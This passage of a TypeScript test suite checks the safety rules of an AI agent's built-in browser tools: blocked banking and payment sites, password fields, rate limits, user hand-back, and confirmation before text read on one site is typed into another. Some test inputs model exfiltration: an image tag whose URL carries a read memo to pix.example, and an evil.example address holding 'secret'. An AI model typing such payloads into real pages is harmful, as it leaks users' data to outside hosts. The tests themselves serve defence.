    const access = createTabAccess({ tabs: () => tabs, view: () => null, lease: () => null, emit: () => {}, sleep: () => new Promise(() => {}) });
    // The cast takes the outcome in which opening gives a tab, which is the one expected for a
    // first address in an empty table.
    const t = (tabs.open('https://news.example/', 'news.example', 'agent') as { tab: Tab }).tab;
    expect(t.status).toBe('loading');
    let done = false;
    const waited = access.waitLoaded(t, 5000).then(() => { done = true; });
    // Lets pending promise steps run once. A wait that did not really wait would have set done by
    // now.
    await Promise.resolve();
    expect(done).toBe(false);
    // The one thing that can end the wait. If a status change did not wake it, the next line would
    // hang until the test runner gives up.
    change(tabs, t);
    await waited;
    expect(t.status).toBe(status);
  });

  it('a page titled "Loading…" stays unread, page_done relay true, no source', async () => {
    // The text is some 470 characters long, so the page is not empty: it is a placeholder that
    // should not be taken for the article.
    const x = rig({ fp: () => ({ extract: async () => ({ markdown: 'Please wait while we get things ready for you. '.repeat(10), meta: { title: 'Loading…' }, doc: { complete: true } }) }) });
    await x.begin();
    await x.call('browser_open', { url: 'https://news.example/wait' });
    const t = x.tab('t1');
    x.ready('t1');
    // Set after ready, because ready reports the title "Page" for the tab and the placeholder
    // title is what this case needs.
    t.title = 'Loading…';
    await x.call('browser_read', { tab: 't1' });
    expect(x.events.filter((e) => e.type === 'page_done').at(-1)).toMatchObject({ relay: true, read: true });
    expect(x.lease.record()!.sources).toEqual([]);
    // The tab does not count as read, so a later read of the real page can still be its first.
    expect(t.readEver).toBeUndefined();
  });

  it('turn end writes turns.jsonl and turn_sources with the rows\' four statuses; a discarded tab is "discarded" to the agent only', async () => {
    const x = rig({ fp: () => ({ extract: article(3000) }) });
    await x.begin();
    await x.call('browser_open', { url: 'https://news.example/read' });
    await x.call('browser_open', { url: 'https://news.example/open' });
    // A third address that is refused by policy, so the closing report has a blocked row beside a
    // read and an unread one.
    await x.call('browser_open', { url: 'https://www.paypal.com/' });
    x.ready('t1');
    x.ready('t2');
    await x.call('browser_read', { tab: 't1' });
    // Slots run out: the read tab gives its view up to a new one.
    const t1 = x.tab('t1');
    // Set by hand in place of the real loss of a view; the point here is what each side is told
    // about such a tab.
    t1.status = 'discarded';
    expect((await x.call('browser_tabs')).tabs).toEqual(expect.arrayContaining([expect.objectContaining({ tab: 't1', status: 'discarded' })]));
    expect(await x.call('browser_get', { tab: 't1', what: 'text' })).toMatchObject({ error: 'not_found', message: DISCARDED_MSG });
    // Noted while the turn runs, because the id comes from the turn's record and the log's folder
    // is named after it.
    const sid = x.lease.record()!.sessionId;
    x.end();
    const ev = x.events.find((e) => e.type === 'turn_sources')!;
    const rows = ev.tabs as Array<Record<string, unknown>>;
    // The discarded tab is listed as done, since it was read in this turn. The agent has to know
    // that the view is gone, but the row shows what came of the page.
    expect(rows.map((r) => r.status)).toEqual(['done', 'open', 'blocked']);
    expect((ev.sources as unknown[]).length).toBe(1);
    // The log holds one JSON object per line, the newest last, so its final line must agree with
    // the event just checked.
    const log = fs.readFileSync(path.join(x.state, sid, 'turns.jsonl'), 'utf8').trim().split('\n').map((l) => JSON.parse(l));
    expect(log.at(-1).tabs.map((r: { status: string }) => r.status)).toEqual(['done', 'open', 'blocked']);
  });

  it('browser_get text without a ref gives the first 12,000 characters, less near the end of the read budget, then budget_exhausted', async () => {
    const x = rig();
    await x.begin();
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    expect(((await x.call('browser_get', { tab: 't1', what: 'text' })).untrusted_content as string).length).toBe(12_000);
    // The first answer used 12,000 characters of the turn's budget. Charging the limit less 12,000
    // less 500 leaves exactly 500 for the next call.
    x.tabs.readBudget(LIMITS.readCharsPerTurn - 12_000 - 500);
    expect(((await x.call('browser_get', { tab: 't1', what: 'text' })).untrusted_content as string).length).toBe(500);
    // Once nothing is left the answer is a refusal rather than an empty text, which the agent
    // could mistake for an empty page.
    expect(await x.call('browser_get', { tab: 't1', what: 'text' })).toMatchObject({ error: 'budget_exhausted', message: 'read budget used up' });
    // The missing ref is reported even though the budget is gone, so the arguments are checked
    // before the budget.
    expect(await x.call('browser_get', { tab: 't1', what: 'value' })).toMatchObject({ error: 'invalid_args', message: 'ref is required' });
  });
});

describe('page actions', () => {
  it('the 61st action within 60 s answers rate_limited with retry_in_s of at least 1', async () => {
    const x = rig();
    await x.begin();
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    // All sixty scrolls have to fall into one minute of simulated time. If a scroll came to sleep
    // a second or more, the window would move on and the next call would not be refused.
    for (let i = 0; i < 60; i++) expect((await x.call('browser_scroll', { tab: 't1', direction: 'down' })).ok).toBe(true);
    const r = await x.call('browser_scroll', { tab: 't1' });
    expect(r).toMatchObject({ error: 'rate_limited', message: 'too many actions; slow down' });
    // A wait of 0 seconds would invite the agent to try again at once, so the hint has to be at
    // least 1.
    expect(r.retry_in_s as number).toBeGreaterThanOrEqual(1);
  });

  it('a click that set off a form POST answers needs_user kind "submit" with a request; a download answers download_blocked', async () => {
    const x = rig();
    await x.begin();
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    const { st } = x.views.get(x.tab('t1').id)!;
    st.backstop = null;
    // Not awaited on purpose: the click has to be under way when the catch is put into the view,
    // as a real form submission shows up after the input.
    const click = x.call('browser_click', { tab: 't1', ref: '@e1' });
    // The settle runs after the input: what the backstop caught meanwhile is the answer.
    await Promise.resolve();
    st.backstop = { kind: 'submit' };
    const r = await click;
    expect(r).toMatchObject({ error: 'needs_user', kind: 'submit', tab: 't1', isError: false });
    expect(x.events.filter((e) => e.type === 'need_user').at(-1)).toMatchObject({ kind: 'submit', summary: 'form submission' });
    // A second click on the same tab also proves that the caught form was used up; otherwise this
    // one would be answered as a submission again.
    const d = x.call('browser_click', { tab: 't1', ref: '@e1' });
    await Promise.resolve();
    st.backstop = { kind: 'download', detail: 'prices.csv' };
    expect(await d).toMatchObject({ error: 'download_blocked', filename: 'prices.csv' });
    expect(await x.call('browser_click', { tab: 't1', ref: '@e9' })).toMatchObject({ error: 'stale_ref', tab: 't1' });
  });

  /** A text the turn read on another site, which a typed text carries to be held. */
  const HELD_MEMO = 'Kestrel fund revenue rose to four point two million while the manager quietly moved the reserves offshore';

  it('a typed text the user skipped is refused for the rest of the turn without a second card, and judged afresh in the next', async () => {
    const x = rig();
    await x.begin();
    const memo = HELD_MEMO;
    // Put straight into the turn's record as if read on another site than the one typed into, so
    // no page has to be read first.
    x.lease.record()!.readText.add(memo, 'https://letters.example/q3');
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    // Counts the cards raised so far; the test is about how often the user is asked, not just
    // about the answers.
    const cards = (): number => x.events.filter((e) => e.type === 'need_user' && e.kind === 'confirm').length;
    const text = `Summary: ${memo}`;
    expect(await x.call('browser_fill', { tab: 't1', ref: '@e1', text })).toMatchObject({ error: 'needs_user', kind: 'confirm', tab: 't1' });
    expect(x.events.filter((e) => e.type === 'need_user').at(-1)).toMatchObject({ kind: 'confirm', summary: 'news.example', typed: { field: 'Note', page: 'https://news.example/a', text } });
    // The user's Skip on the card, as the host records it.
    x.tab('t1').userDone = 'skip';
    for (const tool of ['browser_fill', 'browser_type']) {
      expect(await x.call(tool, { tab: 't1', ref: '@e1', text })).toMatchObject({ error: 'blocked_policy', reason: 'held_text_skipped', tab: 't1' });
    }
    // Another held text in between keeps the first refused.
    expect(await x.call('browser_fill', { tab: 't1', ref: '@e1', text: `Notes: ${memo.slice(10)}` })).toMatchObject({ error: 'needs_user', kind: 'confirm' });
    // Dropping the memo's first 10 characters made a different text that is still held and raised
    // its own card. The skip of the earlier text has to outlive that replacement.
    expect(await x.call('browser_fill', { tab: 't1', ref: '@e1', text })).toMatchObject({ error: 'blocked_policy', reason: 'held_text_skipped' });
    // One card for the first text and one for the shortened one; the three refusals in this turn
    // raised none.
    expect(cards()).toBe(2);
    expect(x.pages.get(x.tab('t1').id)!.filled ?? []).toEqual([]);
    x.end();
    await x.begin();
    // The memo is put into the new turn's record as well, so the text is held again and the only
    // difference is that the skip no longer counts.
    x.lease.record()!.readText.add(memo, 'https://letters.example/q3');
    expect(await x.call('browser_fill', { tab: 't1', ref: '@e1', text })).toMatchObject({ error: 'needs_user', kind: 'confirm' });
  });

  it('two held texts in a row on one tab are two cards: "Type it" on each lets in the one it shows, on the first once the second replaced it nothing', async () => {
    const x = rig();
    await x.begin();
    const memo = HELD_MEMO;
    const para = 'The harbour authority will publish its revised tariff schedule for container traffic before the spring meeting';
    x.lease.record()!.readText.add(memo, 'https://letters.example/q3');
    x.lease.record()!.readText.add(para, 'https://port.example/news');
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    const t = x.tab('t1');
    // Reads the newest request, so it has to be called right after the fill whose card is wanted.
    const shown = () => x.events.filter((e) => e.type === 'need_user').at(-1) as { card: string; typed: { text: string } };
    const [first, second] = [`Notes: ${memo}`, `Quote: ${para}`];
    expect(await x.call('browser_fill', { tab: 't1', ref: '@e1', text: first })).toMatchObject({ error: 'needs_user', kind: 'confirm' });
    const c1 = shown();
    expect(await x.call('browser_fill', { tab: 't1', ref: '@e1', text: second })).toMatchObject({ error: 'needs_user', kind: 'confirm' });
    const c2 = shown();
    // Each card must show its own text and have its own id, because the press is matched to a card
    // by that id alone.
    expect([c1.typed.text, c2.typed.text, c1.card === c2.card]).toEqual([first, second, false]);
    // The first card's press, come late: its card went, nothing is let in.
    expect(letText(t, c1.card)).toBe(false);
    // A late press on a replaced card must not let in the text that took its place, which the user
    // had not agreed to on that card.
    expect(t.allowText ?? null).toBeNull();
    expect(letText(t, c2.card)).toBe(true);
    // The text the second card showed goes in, the first does not.
    expect(await x.call('browser_fill', { tab: 't1', ref: '@e1', text: first })).toMatchObject({ error: 'needs_user', kind: 'confirm' });
    // The second text was the one allowed, so trying the first raises a third card and still types
    // nothing.
    expect(x.pages.get(t.id)!.filled ?? []).toEqual([]);
    expect(letText(t, shown().card)).toBe(true);
    expect((await x.call('browser_fill', { tab: 't1', ref: '@e1', text: first })).ok).toBe(true);
    // The second text was allowed but never tried again, so the page received the first one alone,
    // and once.
    expect(x.pages.get(t.id)!.filled).toEqual([first]);
  });

  /** A turn that read the memo, on a tab of its own at a page with a field. */
  const memoTab = async (o: Parameters<typeof rig>[0] = {}) => {
    const x = rig(o);
    await x.begin();
    x.lease.record()!.readText.add(HELD_MEMO, 'https://letters.example/q3');
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    return { x, t: x.tab('t1') };
  };

  it('"Type it" types the text its card shows at the press, once: the agent\'s try of it after the wait types nothing twice, and a turn that ended meanwhile loses nothing', async () => {
    // Runs the same press twice, with the turn still open and with the turn ended before the
    // typing, because the user's consent must hold in both.
    for (const endFirst of [false, true]) {
      const { x, t } = await memoTab();
      const text = `Notes: ${HELD_MEMO}`;
      expect(await x.call('browser_fill', { tab: 't1', ref: '@e1', text })).toMatchObject({ error: 'needs_user', kind: 'confirm' });
      // The press, as the host takes it: the card is answered and its text goes in at once,
      // also where the turn ends before the typing is done.
      expect(letText(t, t.need!.card)).toBe(true);
      if (endFirst) x.end();
      expect(await x.actions.typeHeld(t, text)).toBe(true);
      expect(x.pages.get(t.id)!.filled).toEqual([text]);
      // Not twice: the same press again, or another text, types nothing.
      expect([await x.actions.typeHeld(t, text), await x.actions.typeHeld(t, 'other')]).toEqual([false, false]);
      // An ended turn cannot make tool calls, so the steps that follow apply to the open one
      // alone.
      if (endFirst) continue;
      expect(await x.call('browser_wait', { tab: 't1', until: 'user_done', timeout_ms: 1000 })).toMatchObject({ ok: true });
      expect((await x.call('browser_fill', { tab: 't1', ref: '@e1', text })).ok).toBe(true);
      // The agent's own try was answered ok, yet the list still has one entry: the text was
      // already in, and typing it again would double it.
      expect(x.pages.get(t.id)!.filled).toEqual([text]);
    }
  });

  it('"Type it" types nothing on a page the tab has left since', async () => {
    const { x, t } = await memoTab();
    const text = `Notes: ${HELD_MEMO}`;
    await x.call('browser_fill', { tab: 't1', ref: '@e1', text });
    letText(t, t.need!.card);
    // The page moves on after the press and before the typing. The consent was given for the field
    // on the page the card named, not for whatever the tab shows now.
    x.views.get(t.id)!.st.url = 'https://news.example/b';
    expect(await x.actions.typeHeld(t, text)).toBe(false);
    expect(x.pages.get(t.id)!.filled ?? []).toEqual([]);
  });

  it('the typed text\'s card names every place the text would go: an address in it, the form its field sends, the page', async () => {
    // The field sits in a form that sends to a third site, so the text would reach more places
    // than the page that shows it.
    const { x } = await memoTab({ fp: () => ({ describe: async () => ({ tag: 'input', type: 'text', editable: true, name: 'Note', inForm: true, formAction: 'https://forms.example/submit', formMethod: 'post' }) }) });
    const img = `https://pix.example/p.gif?d=${encodeURIComponent(HELD_MEMO)}`;
    expect(await x.call('browser_fill', { tab: 't1', ref: '@e1', text: `<img src="${img}">` })).toMatchObject({ error: 'needs_user', kind: 'confirm' });
    // The order is checked too: the address inside the text, the form's target, and then the page
    // itself.
    expect((x.events.filter((e) => e.type === 'need_user').at(-1) as { typed: { to: unknown } }).typed.to).toEqual([
      { kind: 'address', url: img }, { kind: 'form', url: 'https://forms.example/submit' }, { kind: 'page', url: 'https://news.example/a' },
    ]);
  });

  it('a typed text skipped on its card is not asked again after the agent waits for the user', async () => {
    const x = rig();
    await x.begin();
    const memo = HELD_MEMO;
    x.lease.record()!.readText.add(memo, 'https://letters.example/q3');
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    const t = x.tab('t1');
    const text = `Summary: ${memo}`;
    expect(await x.call('browser_fill', { tab: 't1', ref: '@e1', text })).toMatchObject({ error: 'needs_user', kind: 'confirm' });
    // The user's Skip, as the host records it at the press.
    refuseText(t, x.lease.record()!.turnKey, t.need?.text);
    t.userDone = 'skip';
    // The wait reports the user's answer and clears the request, so the refusal must be kept
    // elsewhere: refuseText noted it for this turn when the press was recorded.
    expect(await x.call('browser_wait', { tab: 't1', until: 'user_done', timeout_ms: 1000 })).toMatchObject({ ok: true });
    expect(await x.call('browser_fill', { tab: 't1', ref: '@e1', text })).toMatchObject({ error: 'blocked_policy', reason: 'held_text_skipped' });
    expect(x.events.filter((e) => e.type === 'need_user' && e.kind === 'confirm')).toHaveLength(1);
  });

  // The click's promise never settles, so the limit alone can end it. The input may already have
  // reached the page by then, and a plain failure would lead the agent to click twice.
  it('a click whose input event the page answers past the driver\'s limit is a time-out that may have landed, not a failure', async () => {
    // The page driver's own command limit, as a page busy with its handler meets it.
    const x = rig({ fp: () => ({ click: () => timed(new Promise<never>(() => {}), 5, 'Input.dispatchMouseEvent') }) });
    await x.begin();
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    const r = await x.call('browser_click', { tab: 't1', ref: '@e1' });
    expect(r).toMatchObject({ ok: false, error: 'timeout', isError: true });
    // The message has to name the tool, say that the action may have landed and point to a
    // snapshot, so the agent looks before it repeats the click.
    expect(String(r.message)).toMatch(/browser_click.*may have happened.*browser_snapshot/);
    // Anything else that fails is no time-out: the tool server answers it as internal.
    const y = rig({ fp: () => ({ click: async () => { throw new Error('renderer gone'); } }) });
    await y.begin();
    await y.call('browser_open', { url: 'https://news.example/a' });
    y.ready('t1');
    // The error leaves the dispatch as it is, so a real failure is not dressed up as an uncertain
    // click.
    await expect(y.call('browser_click', { tab: 't1', ref: '@e1' })).rejects.toThrow('renderer gone');
  });
});

describe('hand-back', () => {
  // Plays a turn that ends with its tab in the user's hands, then sends the next message with the
  // given flags, and returns the hand-backs that followed. A desc of null makes the page give no
  // focus at all.
  const held = async (desc: Record<string, unknown> | null, flags: { userSent?: boolean; noUser?: boolean }, touch = false) => {
    const x = rig({ fp: () => ({ focused: async () => (desc ? { backendNodeId: 3, desc } : null) }) });
    await x.begin({ userSent: true });
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    const t = x.tab('t1');
    t.userControl = true;
    x.end();
    // The user's next message: its counts are taken when it is sent.
    const r = await x.lease.beginTurn(null, 'desktop-abcd', flags);
    // The touch comes between sending the message and taking the lease. The counts were taken at
    // the sending, so this one input shows that the user is still busy in the tab.
    if (touch) x.views.get(t.id)!.st.inputs++;
    await x.lease.acquire(r!.key, { connected: () => true, live: () => true });
    return x.handbacks;
  };

  // A list with true stands for one automatic hand-back, an empty list for none. Where the focus
  // may hide private typing or cannot be known, the tab stays with the user.
  it.each([
    ['the body', { tag: 'body', inForm: false }, [true]],
    ['a search box', { tag: 'input', type: 'search', name: 'q' }, [true]],
    ['a password field', { tag: 'input', type: 'password' }, []],
    ['an iframe', { tag: 'iframe' }, []],
    ['a closed shadow root', { tag: 'div', opaque: true }, []],
    ['nothing the page could answer', null, []],
  ] as Array<[string, Record<string, unknown> | null, boolean[]]>)('the next turn from this computer\'s chat, focus on %s', async (_n, desc, want) => {
    expect((await held(desc, { userSent: true })).map(([, auto]) => auto)).toEqual(want);
  });

  it('a phone turn or one sent while the cloud view is shown hands nothing back; nor a tab touched after sending', async () => {
    expect(await held({ tag: 'body' }, {})).toEqual([]);
    // noUser outweighs userSent: the same message without it would give the tab back, as the cases
    // above show.
    expect(await held({ tag: 'body' }, { userSent: true, noUser: true })).toEqual([]);
    expect(await held({ tag: 'body' }, { userSent: true }, true)).toEqual([]);
  });

  it('a tab under user control is user_in_control to every tool and shows only its host', async () => {
    const x = rig();
    await x.begin();
    await x.call('browser_open', { url: 'https://news.example/a?x=1' });
    x.ready('t1');
    x.tab('t1').userControl = true;
    expect(await x.call('browser_read', { tab: 't1' })).toMatchObject({ error: 'user_in_control', message: MSG.user_in_control });
    // The path and the query with x=1 are left out, and the title is empty, so the list does not
    // tell the agent what the user is looking at.
    expect((await x.call('browser_tabs')).tabs).toEqual([expect.objectContaining({ status: 'user_control', url: 'news.example', title: '', note: MSG.user_in_control })]);
  });
});

describe('acting out on the shown tab', () => {
  it('the first 40-character fill glides and types one by one; 10 s later it glides again and inserts at once; within 8 s it does neither', async () => {
    const x = rig({ shown: true });
    await x.begin();
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    const text = 'a'.repeat(40);
    const fp = x.pages.get(x.tab('t1').id)!;
    const t0 = x.now();
    expect((await x.call('browser_fill', { tab: 't1', ref: '@e1', text })).ok).toBe(true);
    // The record's extra stands at 1,700 after the first fill, rises by 300 to 2,000 with the
    // second and stays there for the third, which is not acted out.
    expect(x.lease.record()!.extra).toBe(1700);
    expect(fp.fillOpts!.at(-1)!.perChar).toBe(true);
    // The glide played before the input, then the settle.
    expect(x.now() - t0).toBe(260 + 700);
    // Ten seconds is past the 8 in which acting out is held back, so the second fill glides again,
    // but it inserts the text at once.
    await x.sleep(10_000);
    await x.call('browser_fill', { tab: 't1', ref: '@e1', text });
    expect(x.lease.record()!.extra).toBe(2000);
    expect(fp.fillOpts!.at(-1)!.perChar).toBe(false);
    await x.sleep(2000);
    const t1 = x.now();
    await x.call('browser_fill', { tab: 't1', ref: '@e1', text });
    expect(x.lease.record()!.extra).toBe(2000);
    expect(fp.fillOpts!.at(-1)!.perChar).toBe(false);
    // The settle alone. The first fill took 960 ms, of which 260 were the glide that is missing
    // here.
    expect(x.now() - t1).toBe(700);
  });
});

describe('the rest of the tools', () => {
  it('resolveGoto: of 8 /goto links with max 5, five are asked (ads never) and the other three are dropped', async () => {
    const x = rig({ redirects: (u) => `https://site.example/${new URL(u).searchParams.get('n')}` });
    // Ten items: an advert in front, eight links that need resolving and one plain address. The
    // advert stands first to show that it does not use up one of the five places.
    const items = [{ href: 'https://www.google.com/goto?n=ad', ad: true }, ...Array.from({ length: 8 }, (_, i) => ({ href: `https://www.google.com/goto?n=${i}` })), { href: 'https://plain.example/' }];
    await x.waitRead.resolveGoto(items, 5);
    expect(x.asked).toHaveLength(5);
    // The list is changed in place. Links 0 to 4 become their targets, the advert and links 5 to 7
    // are emptied, and the plain address is left alone.
    expect(items.map((i) => i.href)).toEqual(['', ...[0, 1, 2, 3, 4].map((n) => `https://site.example/${n}`), '', '', '', 'https://plain.example/']);
  });

  it('a wait for text on a page the agent may not look into is done at once without asking the page', async () => {
    const x = rig();
    await x.begin();
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    const { st } = x.views.get(x.tab('t1').id)!;
    // The view has moved to a sensitive address while the tab table still holds the first one, so
    // the check has to go by the view's current address.
    st.url = 'https://www.chase.com/accounts';
    const t0 = x.now();
    expect(await x.call('browser_wait', { tab: 't1', until: 'text', value: 'balance' })).toMatchObject({ ok: true });
    // The clock did not move at all. The fake page answers false to a search for text, so asking
    // it would have led to a wait.
    expect(x.now()).toBe(t0);
  });

  it('browser_close closes a queued tab and refuses one the user holds', async () => {
    const x = rig();
    await x.begin();
    // Eight tabs take all the loading places, so the next one is queued as t9 without having
    // loaded anything.
    await x.call('browser_open_many', { urls: Array.from({ length: 8 }, (_, i) => `https://q${i}.example/`) });
    const r = await x.call('browser_open', { url: 'https://last.example/' });
    expect(r).toMatchObject({ ok: true, status: 'queued', tab: 't9' });
    expect(await x.call('browser_read', { tab: 't9' })).toMatchObject({ error: 'not_found', message: 'the tab is still queued; call browser_wait' });
    expect(await x.call('browser_close', { tab: 't9' })).toMatchObject({ ok: true });
    x.tab('t1').userControl = true;
    // Closing a tab would throw away what the user is doing in it, so the user's hold blocks this
    // tool too.
    expect(await x.call('browser_close', { tab: 't1' })).toMatchObject({ error: 'user_in_control' });
    expect(await x.call('browser_close', { tab: 't9' })).toMatchObject({ error: 'not_found' });
  });
});

describe('edges of the tools', () => {
  // Opens one loaded tab on a page the test describes. The page object is shared with any further
  // tab of the rig and wins over an fp in the extra options.
  const opened = async (fp: FakePage = {}, more: Parameters<typeof rig>[0] = {}) => {
    const x = rig({ ...more, fp: () => fp });
    await x.begin();
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    return { x, fp, t: x.tab('t1'), st: x.views.get(x.tab('t1').id)!.st };
  };

  it('a call after its turn ended, or with the browser switched off, answers browser_off', async () => {
    let on = true;
    const { x } = await opened({}, { on: () => on });
    on = false;
    expect(await x.call('browser_tabs')).toMatchObject({ error: 'browser_off', message: 'the user turned the built-in browser off', isError: true });
    on = true;
    // The call below still uses the ended turn's key. It has the same error code as a browser
    // switched off, and just the message tells the two apart.
    x.end();
    expect(await x.call('browser_tabs')).toMatchObject({ error: 'browser_off', message: 'this turn has ended' });
  });

  it('browser_get of a password field\'s value, or its attribute VALUE, is the empty text', async () => {
    const { x } = await opened({ describe: async () => ({ tag: 'input', type: 'password', name: 'Password' }) });
    expect((await x.call('browser_get', { tab: 't1', what: 'value', ref: '@e1' })).untrusted_content).toBe('');
    expect((await x.call('browser_get', { tab: 't1', what: 'attr', name: 'VALUE', ref: '@e1' })).untrusted_content).toBe('');
    // The fake page answers v to each such question, so the empty texts above come from the tool's
    // own rule and not from the page. The capitals in VALUE show that letter case does not get
    // round it.
    expect((await x.call('browser_get', { tab: 't1', what: 'attr', name: 'id', ref: '@e1' })).untrusted_content).toBe('v');
  });

  it('scroll: anything but "up" scrolls down, anything but "half" a page; back without history is refused and arms nothing', async () => {
    const { x, fp, st } = await opened({ history: 0 });
    await x.call('browser_scroll', { tab: 't1', direction: 'sideways', amount: 'lots' });
    await x.call('browser_scroll', { tab: 't1', direction: 'up', amount: 'half' });
    expect(fp.scrolls).toEqual([['down', 'page'], ['up', 'half']]);
    expect(await x.call('browser_back', { tab: 't1' })).toMatchObject({ error: 'invalid_args', message: 'no page to go back to' });
    // The step back was refused before an agent input was announced, and the two scrolls do not
    // announce one either.
    expect(st.armed).toBe(0);
  });

  it('Escape in an untouched password field goes through; Enter there is the user\'s, kind "submit"', async () => {
    const { x, fp } = await opened({ focused: async () => ({ backendNodeId: 4, desc: { tag: 'input', type: 'password', inForm: true, formHasPassword: true } }) });
    expect((await x.call('browser_press', { tab: 't1', key: 'Escape' })).ok).toBe(true);
    expect(await x.call('browser_press', { tab: 't1', key: 'Enter' })).toMatchObject({ error: 'needs_user', kind: 'submit', message: 'pressing Enter here submits a form; the user must do it' });
    // Only Escape reached the page. Enter in this field would send the form with the password in
    // it, so it was stopped before the driver.
    expect(fp.pressed).toEqual(['Escape']);
  });

  it('a click covered at the last moment answers obscured; a fill the user edited answers unsaved_input', async () => {
    const { x, fp, st } = await opened({ describe: async () => ({ tag: 'textarea', editable: true, name: 'Comment', dirty: true, pageEdited: true }) });
    fp.clickResult = { error: 'obscured', pressed: false };
    expect(await x.call('browser_click', { tab: 't1', ref: '@e1' })).toMatchObject({ error: 'obscured', message: MSG.obscured });
    expect(await x.call('browser_fill', { tab: 't1', ref: '@e1', text: 'x' })).toMatchObject({ error: 'needs_user', kind: 'unsaved_input', ref: '@e1' });
    // The click was announced before the page reported the cover; the fill was stopped earlier,
    // when its field proved to hold the user's edits.
    expect(st.armed).toBe(1);
  });

  it('read meta of a page without a title gives the empty fields and the full length; two tabs at one address leave one source, the later', async () => {
    const ex = async () => ({ markdown: 'z'.repeat(900), meta: { title: null, description: null }, headings: [], links: [], blocks: [], doc: { complete: true } });
    const { x, st } = await opened({ extract: ex });
    expect(await x.call('browser_read', { tab: 't1', part: 'meta' })).toMatchObject({ ok: true, part: 'meta', total_chars: 900, untrusted_content: { title: null } });
    await x.call('browser_read', { tab: 't1' });
    await x.call('browser_open', { url: 'https://news.example/b' });
    x.ready('t2');
    // Brings the second tab to the first one's address, as a redirect would, so two reads of one
    // page compete for a single source.
    x.views.get(x.tab('t2').id)!.st.url = st.url;
    await x.call('browser_read', { tab: 't2' });
    // The later read replaces the earlier source, so the page is named once and points to the tab
    // read last.
    expect(x.lease.record()!.sources.map((s) => s.id)).toEqual([x.tab('t2').id]);
  });

  it('tab access: another conversation\'s alias, a robot check, a held tab on a refused address; an earlier turn\'s tab joins this one', async () => {
    const { x, t, st } = await opened();
    x.end();
    await x.begin({}, 'desktop-other');
    // The tab still exists, but its alias means nothing to another conversation, which is told
    // not_found rather than that the tab belongs to someone else.
    expect(await x.call('browser_read', { tab: 't1' })).toMatchObject({ error: 'not_found' });
    x.end();
    await x.begin({}, 'desktop-abcd');
    expect((await x.call('browser_tabs')).tabs).toEqual([expect.objectContaining({ tab: 't1', from_previous_turn: true })]);
    expect((await x.call('browser_scroll', { tab: 't1' })).ok).toBe(true);
    // Using a tab from an earlier turn makes it part of the present one; the scroll above is what
    // moved it over.
    expect(t.usedTurn).toBe(x.tabs.turn);
    st.url = 'https://www.google.com/sorry/index?continue=x';
    for (const tool of ['browser_read', 'browser_snapshot', 'browser_click']) expect(await x.call(tool, { tab: 't1', ref: '@e1' })).toMatchObject({ error: 'needs_user_verification' });
    expect((await x.call('browser_tabs')).tabs).toEqual([expect.objectContaining({ url: 'www.google.com', title: '' })]);
    st.url = 'https://www.chase.com/myaccount';
    t.userControl = true;
    // The tab is under the user's control and on a refused address at once. The address is
    // answered first, so the agent does not wait for a hand-back that would not help.
    expect(await x.call('browser_read', { tab: 't1' })).toMatchObject({ error: 'blocked_policy', reason: 'sensitive_domain', host: 'www.chase.com' });
  });

  it('a request with an address carries it in its event', async () => {
    const { x, t } = await opened();
    x.takeover.needUser(t, 'confirm', null, 'evil.example', null, 'https://evil.example/?q=secret');
    // The exact match also guards against extra fields in the event. The card id is new for each
    // request, so just its type is checked.
    expect(x.events.filter((e) => e.type === 'need_user').at(-1)).toEqual({ type: 'need_user', id: t.id, kind: 'confirm', target_ref: null, summary: 'evil.example', url: 'https://evil.example/?q=secret', card: expect.any(String) });
    expect((await x.call('browser_tabs')).tabs).toEqual([expect.objectContaining({ status: 'needs_user' })]);
  });
});

describe('every await is followed by a recheck', () => {
  it('a takeover during the extraction: the read answers user_in_control, with no source and no page_done', async () => {
    // Filled in after the tab exists. The extractor below reads it when the page is read, so it
    // must be set before that call.
    let tab: Tab | null = null;
    const x = rig({ fp: () => ({ extract: async () => { tab!.userControl = true; return { markdown: 'q'.repeat(5000), meta: { title: 'T' }, doc: { complete: true } }; } }) });
    await x.begin();
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    tab = x.tab('t1');
    expect(await x.call('browser_read', { tab: 't1' })).toMatchObject({ error: 'user_in_control' });
    expect(x.lease.record()!.sources).toEqual([]);
    // The user took over while the text was being extracted, so the finished text is thrown away:
    // no source, no event and, below, nothing in the turn's record of read text.
    expect(x.events.some((e) => e.type === 'page_done')).toBe(false);
    expect(x.lease.record()!.readText.text()).toBe('');
  });

  it('a redirect to a robot check while the element is described: nothing is typed', async () => {
    let st: { url: string } | null = null;
    // The address changes while the element is being described, after the first access check has
    // passed. A single check at the start would let the text be typed into the new page.
    const fp: FakePage = { describe: async () => { st!.url = 'https://www.google.com/sorry/index'; return { tag: 'input', type: 'text', editable: true, name: 'Note' }; } };
    const x = rig({ fp: () => fp });
    await x.begin();
    await x.call('browser_open', { url: 'https://news.example/a' });
    x.ready('t1');
    st = x.views.get(x.tab('t1').id)!.st;
    expect(await x.call('browser_fill', { tab: 't1', ref: '@e1', text: 'hello' })).toMatchObject({ error: 'needs_user_verification' });
    // The second check came before the driver's fill, so the text did not reach the page it was
    // redirected to.
    expect(fp.filled ?? []).toEqual([]);
  });
});
